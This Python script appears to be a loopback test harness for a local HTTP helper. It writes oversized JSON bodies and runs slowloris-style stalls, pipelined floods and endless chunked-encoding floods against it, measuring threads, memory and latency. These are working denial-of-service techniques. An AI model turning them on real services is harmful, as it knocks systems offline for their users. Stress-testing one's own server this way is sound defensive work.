#!/usr/bin/env python3
"""What a hostile page or local program can make the helper hold, on loopback.

  helper_attack.py bodies FOLDER            writes the three 4 MiB /print bodies
  helper_attack.py idle PORT PID N ORIGIN   opens N keep-alive connections (one
      /ping each, then idle), reports the helper's threads, then times a new /ping
  helper_attack.py stall PORT PID N ORIGIN KIND   N clients that stall in one
      phase (KIND: body, continue, pipelined, target), held open; times a new
      /ping meanwhile and reports threads and peak memory
  helper_attack.py flood PORT PID N ORIGIN KIND [SECONDS]   N clients that send a
      chunked /print whose chunk line (KIND chunkext) or trailer (KIND trailer)
      never ends, as fast as the helper takes it, for SECONDS (6); reports bytes
      taken, threads and peak memory, and times a new /ping meanwhile

Every socket has a time limit; nothing but 127.0.0.1 is contacted.
"""
import os
import socket
import sys
import time

LIMIT = 4194304


def bodies(folder):
    numbers = bytearray(b'{"x":[0')
    while len(numbers) < LIMIT - 4:
        numbers += b",0"
    numbers += b"]}"
    arrays = bytearray(b"[[]")
    while len(arrays) < LIMIT - 4:
        arrays += b",[]"
    arrays += b"]"
    members = bytearray(b"{")
    i = 0
    while len(members) < LIMIT - 16:
        members += b'"m%d":%d,' % (i, i)
        i += 1
    members[-1:] = b"}"
    for name, body in (("numbers", numbers), ("arrays", arrays), ("members", members)):
        with open(os.path.join(folder, name + ".json"), "wb") as f:
            f.write(body)
    print("members in the third body:", i)


def threads(pid):
    with open("/proc/%d/status" % pid) as f:
        for line in f:
            if line.startswith("Threads:"):
                return int(line.split()[1])
    return -1


def ping(port, origin, timeout=10):
    s = socket.create_connection(("127.0.0.1", port), timeout=timeout)
    s.settimeout(timeout)
    s.sendall(b"GET /ping HTTP/1.1\r\nHost: 127.0.0.1\r\nOrigin: " + origin.encode() + b"\r\n\r\n")
    data = b""
    while b"\r\n\r\n" not in data:
        chunk = s.recv(4096)
        if not chunk:
            raise OSError("closed")
        data += chunk
    head, _, rest = data.partition(b"\r\n\r\n")
    length = 0
    for line in head.split(b"\r\n"):
        if line.lower().startswith(b"content-length:"):
            length = int(line.split(b":")[1])
    while len(rest) < length:
        chunk = s.recv(4096)
        if not chunk:
            raise OSError("closed")
        rest += chunk
    return s, head.split(b"\r\n")[0].decode()


def idle(port, pid, n, origin):
    before = threads(pid)
    held = []
    failed = 0
    for _ in range(n):
        try:
            s, _ = ping(port, origin)
            held.append(s)
        except OSError:
            failed += 1
    time.sleep(1)
    during = threads(pid)
    t0 = time.monotonic()
    try:
        s, status = ping(port, origin)
        s.close()
    except OSError as e:
        status = "failed: %s" % e
    took = time.monotonic() - t0
    print("threads before %d, with %d idle keep-alive connections %d; a new /ping: %s in %.3f s%s" %
          (before, n, during, status, took, (" (%d connects failed)" % failed) if failed else ""))
    for s in held:
        s.close()


def peak_rss_mb(pid):
    with open("/proc/%d/status" % pid) as f:
        for line in f:
            if line.startswith("VmHWM:"):
                return int(line.split()[1]) / 1024
    return -1


def send_some(s, data):
    """Sends what the helper takes without blocking; the rest is dropped."""
    s.setblocking(False)
    sent = 0
    try:
        while sent < len(data):
            sent += s.send(data[sent:sent + 65536])
    except (BlockingIOError, OSError):
        pass
    return sent


def stall(port, pid, n, origin, kind):
    o = origin.encode()
    head = b"POST /print HTTP/1.1\r\nHost: 127.0.0.1\r\nOrigin: " + o + b"\r\nContent-Length: 100\r\n"
    payload = {
        "body": head + b"\r\n{",
        "continue": head + b"Expect: 100-continue\r\n\r\n",
        "pipelined": (b"GET /ping HTTP/1.1\r\nHost: 127.0.0.1\r\nOrigin: " + o + b"\r\n\r\n") * 20000,
        "target": b"GET //?" + b"&" * (1 << 20) + b" HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n",
    }[kind]
    held = []
    for _ in range(n):
        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)  # replies are never read
        s.settimeout(10)
        try:
            s.connect(("127.0.0.1", port))
        except OSError:
            s.close()
            continue
        send_some(s, payload)
        held.append(s)
    time.sleep(0.5)
    during = threads(pid)
    t0 = time.monotonic()
    try:
        s, status = ping(port, origin, 40)
        s.close()
    except OSError as e:
        status = "failed: %s" % e
    took = time.monotonic() - t0
    print("%3d clients stalled in %-9s threads %3d; a new /ping: %s in %.2f s; peak RSS %.1f MB" %
          (len(held), kind, during, status, took, peak_rss_mb(pid)))
    for s in held:
        s.close()


def flood(port, pid, n, origin, kind, seconds):
    o = origin.encode()
    head = (b"POST /print HTTP/1.1\r\nHost: 127.0.0.1\r\nOrigin: " + o +
            b"\r\nTransfer-Encoding: chunked\r\n\r\n")
    start = head + {"chunkext": b"1;", "trailer": b"1\r\n{\r\n0\r\nX-Trailer: "}[kind]
    filler = b"a" * 65536
    socks = []
    for _ in range(n):
        try:
            s = socket.create_connection(("127.0.0.1", port), timeout=10)
        except OSError:
            continue
        s.setblocking(False)
        send_some(s, start)
        socks.append(s)
    sent = 0
    refused = 0
    end = time.monotonic() + seconds
    ping_result = None
    while time.monotonic() < end and socks:
        for s in list(socks):
            try:
                sent += s.send(filler)
            except BlockingIOError:
                pass
            except OSError:
                refused += 1
                socks.remove(s)
                s.close()
        if ping_result is None and time.monotonic() > end - seconds / 2:
            t0 = time.monotonic()
            try:
                p, status = ping(port, origin, 20)
                p.close()
            except OSError as e:
                status = "failed: %s" % e
            ping_result = (status, time.monotonic() - t0)
    during = threads(pid)
    if ping_result is None:  # every flood was ended before half the time
        t0 = time.monotonic()
        try:
            p, status = ping(port, origin, 20)
            p.close()
        except OSError as e:
            status = "failed: %s" % e
        ping_result = (status, time.monotonic() - t0)
    print("%3d clients, endless %-8s %7.1f MiB taken in %.0f s, %d connections ended by the helper; threads %3d; "
          "a new /ping: %s in %.2f s; peak RSS %.1f MB" %
          (n, kind, sent / 1048576, seconds, refused, during, ping_result[0], ping_result[1], peak_rss_mb(pid)))
    for s in socks:
        s.close()


if __name__ == "__main__":
    if sys.argv[1] == "bodies":
        bodies(sys.argv[2])
    elif sys.argv[1] == "flood":
        flood(int(sys.argv[2]), int(sys.argv[3]), int(sys.argv[4]), sys.argv[5], sys.argv[6],
              float(sys.argv[7]) if len(sys.argv) > 7 else 6)
    elif sys.argv[1] == "stall":
        stall(int(sys.argv[2]), int(sys.argv[3]), int(sys.argv[4]), sys.argv[5], sys.argv[6])
    else:
        idle(int(sys.argv[2]), int(sys.argv[3]), int(sys.argv[4]), sys.argv[5])
